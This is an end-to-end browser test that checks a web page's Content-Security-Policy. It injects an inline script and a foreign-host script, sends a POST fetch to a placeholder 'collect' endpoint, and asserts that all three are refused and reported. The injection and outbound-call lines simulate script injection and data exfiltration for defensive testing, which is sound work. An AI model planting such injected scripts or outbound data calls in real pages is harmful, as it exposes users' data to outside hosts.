// The page's Content-Security-Policy is in force: what it does not allow is refused and reported.
// Every scenario's page reports refusals and fails on one (e2e/harness.ts), so the ride, the map,
// the camera and the hub of the other scenarios run under the policy too.
import assert from 'node:assert/strict';
import { test } from 'node:test';

import { browserApp, phonePage, takePolicyViolations } from './harness';

const app = browserApp();

test('the page refuses an inline script, a script from elsewhere and a connection to a host not named', async () => {
  await app.startService({ log: () => {} });
  const page = await phonePage(app.browser);
  app.closeAfterTest(page.context());
  await page.goto(app.url);
  await page.getByTestId('login.screen').waitFor({ timeout: 30_000 });
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  assert.match(policy ?? '', /script-src 'self' 'wasm-unsafe-eval';/);

  const outcome = await page.evaluate(async () => {
    const inline = document.createElement('script');
    inline.textContent = 'globalThis.__inlineRan = true';
    document.head.append(inline);
    const foreign = document.createElement('script');
    foreign.src = 'https://scripts.example.invalid/x.js';
    document.head.append(foreign);
    let fetched = 'allowed';
    try {
      await fetch('https://elsewhere.example.invalid/collect', { method: 'POST', body: 'x' });
    } catch {
      fetched = 'refused';
    }
    // Let the reports of the refusals arrive.
    await new Promise((resolve) => setTimeout(resolve, 200));
    return { inlineRan: (globalThis as { __inlineRan?: boolean }).__inlineRan === true, fetched };
  });
  assert.deepEqual(outcome, { inlineRan: false, fetched: 'refused' });
  const refused = takePolicyViolations().filter((line) => line.startsWith('CSP violation: '));
  assert.deepEqual(
    refused.map((line) => /^CSP violation: (\S+) refused (\S+)/.exec(line)?.slice(1).join(' ')).sort(),
    [
      'connect-src https://elsewhere.example.invalid/collect',
      'script-src-elem https://scripts.example.invalid/x.js',
      'script-src-elem inline',
    ].sort(),
  );
  // chromium's own console lines of the same refusals are taken too, so the scenario ends clean.
  takePolicyViolations();
});
